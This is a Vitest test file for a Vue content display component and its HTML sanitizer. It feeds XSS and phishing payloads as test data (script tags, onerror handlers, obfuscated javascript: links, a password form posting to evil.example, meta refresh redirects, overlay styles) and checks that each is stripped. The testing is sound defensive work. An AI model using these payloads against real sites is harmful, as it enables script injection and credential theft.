// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest';
import { mount } from '@vue/test-utils';
import { h } from 'vue';
import ContentDisplay from './ContentDisplay.vue';
import { createContentSanitizer } from './contentSanitizer';
import { buildSettings } from '../config/buildSettings';
import { createBuiltOnce } from '../app/builtOnce';
import { servicesKey, type Services } from '../app/services';

const PLATFORM = 'https://acme.example/';
const sanitize = createContentSanitizer(window, {
  frameHosts: buildSettings.videoFrameHosts,
  addressing: () => ({ platformUrl: PLATFORM, clientBases: [`${PLATFORM}m/`] }),
});

describe('createContentSanitizer', () => {
  it.each([
    { name: 'script element', html: '<p>a</p><script>alert(1)</script>', out: '<p>a</p>' },
    {
      name: 'event handler',
      html: '<img src="https://p.test/a.png" onerror="alert(1)">',
      out: '<img src="https://p.test/a.png">',
    },
    { name: 'javascript: link', html: '<a href="javascript:alert(1)">x</a>', out: '<a>x</a>' },
    {
      name: 'obfuscated javascript: link',
      html: '<a href=" jav&#x09;ascript:alert(1)">x</a>',
      out: '<a>x</a>',
    },
    { name: 'data: picture', html: '<img src="data:image/svg+xml;base64,PHN2Zz4=">', out: '<img>' },
    {
      name: 'data: in a srcset',
      html: '<img srcset="https://p.test/a.png 1x, data:image/png;base64,AA 2x">',
      out: '<img>',
    },
    {
      name: 'data: frame',
      html: '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
      out: '',
    },
    { name: 'http frame', html: '<iframe src="http://player.test/1"></iframe>', out: '' },
    {
      name: 'frame with srcdoc',
      html: '<iframe src="https://player.vimeo.com/video/1" srcdoc="<script>x</script>"></iframe>',
      out: '<iframe src="https://player.vimeo.com/video/1"></iframe>',
    },
    {
      name: 'form asking for a password',
      html: '<form action="https://evil.example/steal"><p>Session expired</p><input type="password" name="p"><button>Sign in</button></form>',
      // Their words may stay, as plain text.
      out: '<p>Session expired</p>Sign in',
    },
    {
      name: 'controls outside a form',
      html: '<textarea>t</textarea><select><option>o</option></select><input value="i"><output>x</output><button formaction="https://evil.example/">b</button>',
      out: 'toxb',
    },
    {
      name: 'global style element',
      html: '<style>body { filter: blur(8px) }</style><p>a</p>',
      out: '<p>a</p>',
    },
    { name: 'style inside a picture', html: '<svg><style>*{display:none}</style></svg>', out: '' },
    {
      name: 'meta refresh and base',
      html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
      out: '',
    },
    {
      name: 'full-screen overlay style',
      html: '<div style="position:fixed;inset:0;z-index:99999;background:white">Sign in again</div>',
      out: '<div>Sign in again</div>',
    },
    {
      name: 'harmless styles kept, the rest dropped',
      html: '<span style="color: red; position: absolute; top: 0; text-align: center; font-weight: bold; width: 100vw">x</span>',
      out: '<span style="color: red; text-align: center; font-weight: bold">x</span>',
    },
    {
      name: 'a style value that loads or reads the client',
      html: '<p style="background-color: var(--ion-color-primary); color: red">x</p>',
      out: '<p style="color: red">x</p>',
    },
    {
      name: 'frame from any https host',
      html: '<iframe src="https://evil.example/login"></iframe>',
      out: '',
    },
    {
      name: 'frame from a host that only starts like a player',
      html: '<iframe src="https://player.vimeo.com.evil.example/video/1"></iframe>',
      out: '',
    },
    {
      name: 'video frame loses its device rights',
      html: '<iframe src="https://www.youtube.com/embed/2" allow="camera; microphone; geolocation" allowfullscreen></iframe>',
      out: '<iframe src="https://www.youtube.com/embed/2" allowfullscreen=""></iframe>',
    },
    {
      name: 'https frame in its container',
      html: '<div class="html-container"><iframe src="https://player.vimeo.com/video/1" allowfullscreen=""></iframe></div>',
      out: '<div class="html-container"><iframe src="https://player.vimeo.com/video/1" allowfullscreen=""></iframe></div>',
    },
    {
      name: 'a frame the sanitizer removes takes its 16:9 wrapper with it',
      html: '<p>a</p><div class="html-container"><iframe src="http://player.vimeo.com/video/1"></iframe></div><p>b</p>',
      out: '<p>a</p><p>b</p>',
    },
    {
      name: 'marked link and mail link kept',
      html: '<a href="https://p.test/x" data-open-outside="">x</a><a href="mailto:a@p.test">m</a>',
      out: '<a href="https://p.test/x" data-open-outside="">x</a><a href="mailto:a@p.test">m</a>',
    },
    {
      name: 'query with data: kept',
      html: '<a href="https://p.test/?q=data:x">q</a>',
      out: '<a href="https://p.test/?q=data:x">q</a>',
    },
  ])('$name', ({ html, out }) => {
    expect(sanitize(html)).toBe(out);
  });
});

// Content dressed up as the client: each vector, and the markup that is left of it.
describe('createContentSanitizer against content that dresses up as the client', () => {
  it.each([
    {
      name: "Ionic's page class",
      html: '<div class="ion-page" style="background-color:#ff0">Session expired</div>',
      out: /^<div style="background-color: [^"]+">Session expired<\/div>$/,
    },
    {
      name: "the client's file input class and scoped attribute",
      html: '<a href="https://evil.test/phish" class="attach-files__input" data-v-70eab1df="">x</a>',
      out: '<a href="https://evil.test/phish">x</a>',
    },
    {
      name: 'ids and data attributes',
      html: '<p id="app" data-role="install" data-v-1="">p</p>',
      out: '<p>p</p>',
    },
    {
      name: "the formatting's own classes kept, others dropped from the same list",
      html: '<div class="html-container ion-page"><a class="button button-full attached-iframe install-prompt" data-open-outside="" href="https://p.test/"><span class="bold">b</span></a></div>',
      out: '<div class="html-container"><a class="button button-full attached-iframe" data-open-outside="" href="https://p.test/"><span class="bold">b</span></a></div>',
    },
    {
      name: 'SVG painting outside its box',
      html: '<p>t</p><svg width="10" height="10" overflow="visible"><rect x="-3000" y="-3000" width="8000" height="8000" fill="#0f0"/></svg>',
      out: '<p>t</p>',
    },
    {
      name: 'SVG group moved by a transform',
      html: '<svg><g transform="translate(-500,-500) scale(50)"><rect width="10" height="10"/></g></svg>',
      out: '',
    },
    { name: 'MathML', html: '<math><mi style="position:fixed">x</mi></math>', out: '' },
    { name: 'an open dialog', html: '<dialog open>Session expired</dialog>', out: 'Session expired' },
    {
      name: 'a popover',
      html: '<div popover="manual" popovertarget="x" popovertargetaction="show">Update now</div>',
      out: '<div>Update now</div>',
    },
    {
      name: 'a path is resolved on the platform, not on a host named after its first segment',
      html: '<img src="/media/branding/icon.png"><video poster="media/p.png"></video>',
      out: `<img src="${PLATFORM}media/branding/icon.png"><video poster="${PLATFORM}media/p.png"></video>`,
    },
    {
      name: 'a link into the client loses its address, whatever its form',
      html: `<a href="/m/#/logout">a</a><a href="m/#/logout">b</a><a href="${PLATFORM}M/?token=other">c</a><a href="/%6d/">d</a><a href="/m">e</a>`,
      out: '<a>a</a><a>b</a><a>c</a><a>d</a><a>e</a>',
    },
    {
      name: 'a target that would move the client',
      html: '<a href="/wall/11/302" target="_top">x</a>',
      out: `<a href="${PLATFORM}wall/11/302">x</a>`,
    },
  ])('$name', ({ html, out }) => {
    expect(sanitize(html)).toMatch(out instanceof RegExp ? out : new RegExp(`^${RegExp.escape(out)}$`));
  });
});

describe('ContentDisplay', () => {
  function mountInCard(html: string | undefined) {
    const openInAppBrowser = vi.fn();
    const cardTap = vi.fn();
    const services = {
      cacheService: { getItem: (key: string) => key === 'url' && 'https://acme.example/' },
    } as unknown as Services;
    services.onDemand = createBuiltOnce(() => services);
    const wrapper = mount(
      {
        render: () =>
          h('div', { class: 'card', onClick: cardTap }, [h(ContentDisplay, { html, openInAppBrowser })]),
      },
      { global: { provide: { [servicesKey as symbol]: services } } },
    );
    return { wrapper, openInAppBrowser, cardTap };
  }

  function tap(element: Element, type = 'click', button = 0) {
    const event = new MouseEvent(type, { bubbles: true, cancelable: true, button });
    element.dispatchEvent(event);
    return event;
  }

  it.each([
    {
      name: 'a rewired link',
      link: '<a href="https://p.test/roadmap" data-open-outside="">',
      opened: 'https://p.test/roadmap',
    },
    { name: 'a link without target', link: '<a href="https://p.test/x">', opened: 'https://p.test/x' },
    {
      name: 'a link to the top page',
      link: '<a href="https://p.test/x" target="_top">',
      opened: 'https://p.test/x',
    },
    { name: 'a relative link', link: '<a href="/wall/11/302">', opened: 'https://acme.example/wall/11/302' },
    { name: 'a fragment', link: '<a href="#/logout">', opened: undefined },
    { name: "the client's own logout page", link: '<a href="/m/#/logout" target="_top">', opened: undefined },
    { name: 'a link the sanitizer emptied', link: '<a href="javascript:alert(1)">', opened: undefined },
  ])('$name: the tap goes through the link opener only, never to the client', ({ link, opened }) => {
    const { wrapper, openInAppBrowser, cardTap } = mountInCard(`<p>See ${link}<b>it</b></a></p>`);
    const event = tap(wrapper.find('b').element);
    expect(openInAppBrowser.mock.calls).toEqual(opened ? [[opened]] : []);
    expect(event.defaultPrevented).toBe(true);
    expect(cardTap).not.toHaveBeenCalled();
  });

  it('sends a middle click through the link opener too, and leaves a right click alone', () => {
    const { wrapper, openInAppBrowser } = mountInCard('<a href="https://p.test/x">x</a>');
    expect(tap(wrapper.find('a').element, 'auxclick', 1).defaultPrevented).toBe(true);
    expect(tap(wrapper.find('a').element, 'auxclick', 2).defaultPrevented).toBe(false);
    expect(openInAppBrowser.mock.calls).toEqual([['https://p.test/x']]);
  });

  it('leaves taps beside links to the card', () => {
    const { wrapper, openInAppBrowser, cardTap } = mountInCard('<p>text</p>');
    tap(wrapper.find('p').element);
    // The counterpart of the link cases: text without a link has to let the click bubble, or the
    // card could not be opened by tapping its content.
    expect(cardTap).toHaveBeenCalledTimes(1);
    expect(openInAppBrowser).not.toHaveBeenCalled();
  });

  it('replaces its HTML when the text changes and shows nothing for an absent text', async () => {
    const openInAppBrowser = vi.fn();
    // Mounted on its own, without the card or the services, as this case neither taps nor resolves
    // a link.
    const wrapper = mount(ContentDisplay, { props: { html: '<p>one</p>', openInAppBrowser } });
    expect(wrapper.html()).toContain('<p>one</p>');
    // Awaited because Vue updates the page after the property change, not during it. The added
    // script shows that changed text is sanitized as well, not just the first one.
    await wrapper.setProps({ html: '<p>two</p><script>window.hit = 1</script>' });
    // The exact content proves that the old paragraph was replaced rather than added to.
    expect(wrapper.element.innerHTML).toBe('<p>two</p>');
    await wrapper.setProps({ html: undefined });
    // An absent text has to clear what was shown before, and must not appear as the word
    // undefined.
    expect(wrapper.element.innerHTML).toBe('');
  });
});
